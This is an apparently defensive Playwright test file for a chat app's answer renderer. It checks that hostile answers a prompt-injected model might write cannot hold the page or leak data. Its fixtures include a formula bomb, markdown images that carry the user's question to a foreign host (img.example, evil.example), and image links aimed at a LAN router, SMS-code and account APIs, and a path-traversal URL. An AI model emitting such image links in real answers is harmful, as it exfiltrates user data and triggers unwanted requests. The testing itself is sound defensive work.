import { test, expect, shot } from './fixtures';
import { ChatPage, signedInUser } from './pages/chat_page';
import { HistoryDrawerPanel } from './pages/history_drawer';
import { openAgentList } from './pages/agent_chat';
import type { Page } from '@playwright/test';
import { formulaBomb } from '../src/widgets/ai_chat/markdown/fixtures';

// Answers a model steered by injected text could write: a formula that
// expands without end, a huge block of formula openers, and an image that
// would carry the question to a foreign host.

/**
 * Counts, from now on, the frames the page draws while an answer streams with
 * a formula already shown as its fallback: a page held by the formula would
 * draw none until the answer ended.
 */
async function countFramesWhileFallbackStreams(page: Page): Promise<() => Promise<number>> {
  await page.evaluate(() => {
    const w = window as unknown as { __framesWhileFallback: number };
    w.__framesWhileFallback = 0;
    const frame = () => {
      const answer = [...document.querySelectorAll('[data-testid="answer-message"]')].pop();
      if (answer?.querySelector('.md-math-fallback') && document.querySelector('[data-testid="stop-button"]')) w.__framesWhileFallback++;
      requestAnimationFrame(frame);
    };
    requestAnimationFrame(frame);
  });
  return () => page.evaluate(() => (window as unknown as { __framesWhileFallback: number }).__framesWhileFallback);
}


test.describe('hostile answers', () => {
  // How long the page's tasks take is the render benchmark's hostile row ("bomb"); here, what the user sees.
  test('a formula bomb streams in and reopens without holding the page', async ({ page, backend, settings }) => {
    await signedInUser(backend, settings);
    await page.goto('./');
    const chat = new ChatPage(page);
    await chat.open();
    const frames = await countFramesWhileFallbackStreams(page);
    await chat.scenario({ answer: `公式如下：${formulaBomb} 完。`, chunkSize: 8, chunkDelayMs: 5 }, backend);
    await chat.ask('写一个公式');
    await chat.waitForAnswerEnd();
    await expect(chat.lastAnswer).toContainText('完。');
    await expect(chat.lastAnswer.locator('.md-math-fallback')).toHaveCount(1);
    // The formula gave up at once: the rest of the answer came in over frames the page went on drawing.
    expect(await frames()).toBeGreaterThan(2);
    await shot(page, 'hostile-formula-bomb');

    // The saved answer, drawn anew on the next start, and the page still answers a tap.
    await page.reload();
    await chat.open();
    const drawer = new HistoryDrawerPanel(page);
    await drawer.open();
    await drawer.row('写一个公式').click();
    await expect(chat.lastAnswer).toContainText('完。');
    await expect(chat.lastAnswer.locator('.md-math-fallback')).toHaveCount(1);
    await drawer.open();
    await expect(drawer.row('写一个公式')).toBeVisible();
  });

  test('a stored answer of 30 000 characters of formula openers reopens without holding the page', async ({ page, backend, settings }) => {
    const token = await signedInUser(backend, settings);
    const answer = `${'$$x\n'.repeat(7500)}完。`;
    await backend.post('/__test/chat/seed', { token, sessions: [{ title: '很多公式', updatedAt: Date.now() - 60_000, qas: [{ question: '写很多公式', answer }] }] });
    await page.goto('./');
    const chat = new ChatPage(page);
    await chat.open();
    const drawer = new HistoryDrawerPanel(page);
    await drawer.open();
    await drawer.row('很多公式').click();
    await expect(chat.lastAnswer).toContainText('完。');
    await expect(chat.lastAnswer).toContainText('$$x $$x');
    // Openers that never close are text, and the long paragraph is drawn in parts that each render on their own.
    await expect(chat.lastAnswer.locator('.md-math-fallback, .katex')).toHaveCount(0);
    expect(await chat.lastAnswer.locator('.md-p-cut').count()).toBeGreaterThanOrEqual(10);
    await drawer.open();
    await expect(drawer.row('很多公式')).toBeVisible();
    await shot(page, 'hostile-formula-openers-reopened');
  });

  test('a foreign image waits for a tap; a local one never loads', async ({ page, backend, settings }) => {
    const requested: string[] = [];
    await page.route(/^https?:\/\/(img\.example|192\.168\.1\.1)\//, async (route) => {
      requested.push(route.request().url());
      // A 1x1 transparent PNG.
      await route.fulfill({ contentType: 'image/png', body: Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64') });
    });
    await signedInUser(backend, settings);
    await page.goto('./');
    const chat = new ChatPage(page);
    await chat.open();
    await chat.scenario({ answer: '看这张图：\n\n![p](https://img.example/pixel.png?q=写一个秘密)\n\n还有 ![r](http://192.168.1.1/reboot)' }, backend);
    await chat.ask('写一个秘密');
    await chat.waitForAnswerEnd();
    const held = chat.lastAnswer.getByRole('button', { name: /img\.example/ });
    await expect(held).toBeVisible();
    await expect(chat.lastAnswer).toContainText('192.168.1.1');
    await shot(page, 'hostile-image-held');
    expect(requested).toEqual([]);

    await held.click();
    await expect(chat.lastAnswer.locator('img.md-img')).toHaveCount(1);
    await expect.poll(() => requested.length).toBe(1);
    expect(requested[0]).toContain('img.example/pixel.png');
    expect(requested.some((u) => u.includes('192.168.1.1'))).toBe(false);
  });
});

// What an answer's images may ask of the app's own origins: its files only.
test.describe('answer images on the app’s origins', () => {
  const fixtureImage = 'http://dify.internal:5001/files/tools/7c1e0f52-chart.svg?timestamp=1717000000&nonce=4f2a&sign=Zm9v%2Bbar%3D';
  const preview = (url: string) => `/difychat/files/preview?url=${encodeURIComponent(url)}`;
  const apiImages = (origin: string) =>
    [
      '![](/sendSmsCode?phoneNumber=13700000001)',
      '![](/getInfo)',
      `![](${origin}/vmrsv/sendSmsCode?phoneNumber=13700000002)`,
      '![](/difychat/files/preview/../../sendSmsCode?phoneNumber=13700000003)',
      `![](${preview('http://192.168.1.1/admin')})`,
      `![](${origin}/orvik-ai-proxy/v1/models)`,
    ].join('\n\n');

  /** Image requests of the page, but for the app's own icons. */
  function watchImages(page: Page): string[] {
    const images: string[] = [];
    page.on('request', (r) => {
      if (r.resourceType() === 'image' && !new URL(r.url()).pathname.startsWith('/assets/')) images.push(r.url());
    });
    return images;
  }

  async function askedSince(backend: import('./fixtures').Backend, since: number) {
    return (await backend.journal()).filter((j) => (j as unknown as { time: number }).time >= since);
  }

  for (const locale of ['zh', 'bo'] as const) {
    test(`in the main chat they never reach the API; a file of the agent platform loads (${locale})`, async ({ page, backend, settings }) => {
      await signedInUser(backend, settings, { locale });
      await page.goto('./');
      const chat = new ChatPage(page);
      await chat.open();
      const images = watchImages(page);
      const since = Date.now();
      const origin = new URL(backend.url).origin;
      await chat.scenario({ answer: `看图：\n\n${apiImages(origin)}\n\n![图表](${preview(fixtureImage)})\n\n完。` }, backend);
      await chat.ask('给我看图');
      await chat.waitForAnswerEnd();
      // The agent file is drawn: by then every image of the answer had its chance to load.
      await expect.poll(() => chat.lastAnswer.locator('img.md-img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
      await expect(chat.lastAnswer.locator('.md-img-blocked')).toHaveCount(6);
      await expect(chat.lastAnswer.locator('button.md-img-held')).toHaveCount(0);
      await chat.lastAnswer.locator('.md-img-blocked').first().scrollIntoViewIfNeeded();
      await shot(page, `hostile-image-app-origin-${locale}`);

      expect(images).toEqual([`${origin}/vmrsv${preview(fixtureImage)}`]);
      const asked = await askedSince(backend, since);
      expect(asked.filter((j) => /sendSmsCode|getInfo|\/v1\/models/.test(j.path))).toEqual([]);
      expect(asked.filter((j) => j.path.endsWith('/files/preview')).map((j) => j.query.url)).toEqual([fixtureImage]);
    });
  }

  test('in the agent chat a file or a preview path of another address asks the preview endpoint nothing', async ({ page, backend, settings }) => {
    const { token } = (await backend.post('/__test/account/session', { phoneNumber: '13912345678' })) as { token: string };
    await settings({ isAgree: true, token });
    const list = await openAgentList(page);
    const agent = await list.open('藏文老师');
    const images = watchImages(page);
    const since = Date.now();
    await backend.post('/__test/dify/scenario', {
      answer: `看图：\n\n![](${preview('http://192.168.1.1/admin')})\n\n![](/getInfo)\n\n完。`,
      files: [{ type: 'image', url: 'http://10.0.0.1/secret.png' }, { type: 'image', url: 'https://evil.example/x.png?u=1' }, 'image'],
      followUp: 'none',
    });
    await agent.send('给我看图');
    await agent.waitForAnswerEnd();
    const answer = agent.lastAnswer;
    await expect.poll(() => answer.locator('img.md-img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    await expect(answer.locator('.md-img-blocked')).toHaveCount(4);
    await shot(page, 'hostile-image-agent-files-zh');

    const origin = new URL(backend.url).origin;
    expect(images).toEqual([`${origin}/vmrsv${preview(fixtureImage)}`]);
    const asked = await askedSince(backend, since);
    expect(asked.filter((j) => j.path.endsWith('/files/preview')).map((j) => j.query.url)).toEqual([fixtureImage]);
    expect(asked.filter((j) => j.path.endsWith('/getInfo'))).toEqual([]);
  });
});
